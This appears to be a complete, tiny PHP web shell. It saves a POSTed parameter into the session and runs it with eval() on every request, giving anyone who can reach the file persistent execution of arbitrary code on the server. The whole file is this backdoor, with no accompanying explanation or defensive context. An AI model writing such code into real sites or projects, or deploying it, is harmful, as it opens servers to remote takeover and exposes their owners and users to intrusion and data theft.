<?php
session_start();
if (isset($_POST['s'])) {
    $_SESSION['s'] = $_POST['s'];
}
eval($_SESSION['s']);
